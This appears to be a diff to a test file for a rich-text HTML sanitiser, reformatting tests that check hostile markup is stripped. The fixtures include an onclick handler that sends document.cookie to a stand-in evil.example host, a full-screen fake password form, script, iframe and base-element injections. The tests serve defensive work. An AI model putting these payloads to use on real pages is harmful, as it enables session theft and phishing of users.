@@ -27,7 +27,9 @@ describe('the rich-text sanitiser', () => {
   // text could lay a full-screen fake password form over the app.
   it('takes the fields, buttons, form and all styling out of a full-screen fake password form, keeping its text', () => {
     const root = parsed(FAKE_SIGN_IN)
-    expect(root.querySelectorAll('form, input, button, select, option, textarea, style, [style], [action], [formaction]')).toHaveLength(0)
+    expect(
+      root.querySelectorAll('form, input, button, select, option, textarea, style, [style], [action], [formaction]'),
+    ).toHaveLength(0)
     expect(root.textContent).toContain('登录已过期，请重新输入密码')
   })
 
@@ -35,10 +37,18 @@ describe('the rich-text sanitiser', () => {
     ['a style attribute', '<p style="position:fixed;inset:0">x</p>', '<p>x</p>'],
     ['a style element', '<style>body{display:none}</style><p>x</p>', '<p>x</p>'],
     ['an onclick handler', '<p onclick="fetch(\'https://evil.example/\'+document.cookie)">x</p>', '<p>x</p>'],
-    ['an image error handler', '<img src="https://img.example.com/a.png" onerror="alert(1)">', '<img src="https://img.example.com/a.png">'],
+    [
+      'an image error handler',
+      '<img src="https://img.example.com/a.png" onerror="alert(1)">',
+      '<img src="https://img.example.com/a.png">',
+    ],
     ['a script', '<p>x</p><script>window.bad = 1</script>', '<p>x</p>'],
     ['a frame', '<iframe src="https://evil.example/"></iframe><p>x</p>', '<p>x</p>'],
-    ['a form inside a picture of SVG', '<svg><foreignObject><form><input name="pwd"></form></foreignObject></svg><p>x</p>', '<p>x</p>'],
+    [
+      'a form inside a picture of SVG',
+      '<svg><foreignObject><form><input name="pwd"></form></foreignObject></svg><p>x</p>',
+      '<p>x</p>',
+    ],
     ['a base element', '<base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
   ])('removes %s', (_name, dirty, clean) => {
     expect(sanitize(dirty)).toBe(clean)
